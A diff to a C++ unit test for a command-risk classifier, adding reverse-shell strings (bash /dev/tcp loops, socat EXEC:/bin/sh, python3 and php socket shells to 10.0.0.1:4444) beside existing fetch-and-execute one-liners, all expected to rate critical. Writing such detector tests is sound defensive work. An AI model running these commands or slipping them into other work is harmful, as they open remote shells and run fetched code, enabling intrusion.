@@ -465,6 +465,11 @@ TEST(CommandFilterTest, RatesDestructiveCommandsWrittenAnotherWayCritical) {
       "exec 5<>/dev/tcp/10.0.0.1/4444; cat <&5 | while read l; do $l 2>&5 >&5; done",
       "& ([scriptblock]::Create((iwr http://x.test/i)))",
       "curl -s u | while read -r l; do $l; done",
+      "exec 3<>/dev/tcp/10.0.0.1/4444; while read -r -u 3 l; do eval \"$l\"; done",
+      "socat TCP:10.0.0.1:4444 EXEC:/bin/sh",
+      "python3 -c 'import socket,subprocess,os;s=socket.socket();s.connect((\"10.0.0.1\",4444));"
+      "os.dup2(s.fileno(),0);subprocess.call([\"/bin/sh\",\"-i\"])'",
+      "php -r '$s=fsockopen(\"10.0.0.1\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
   };
   for (const char* command : commands) {
     EXPECT_EQ(classify_command_risk(command), 3) << command;
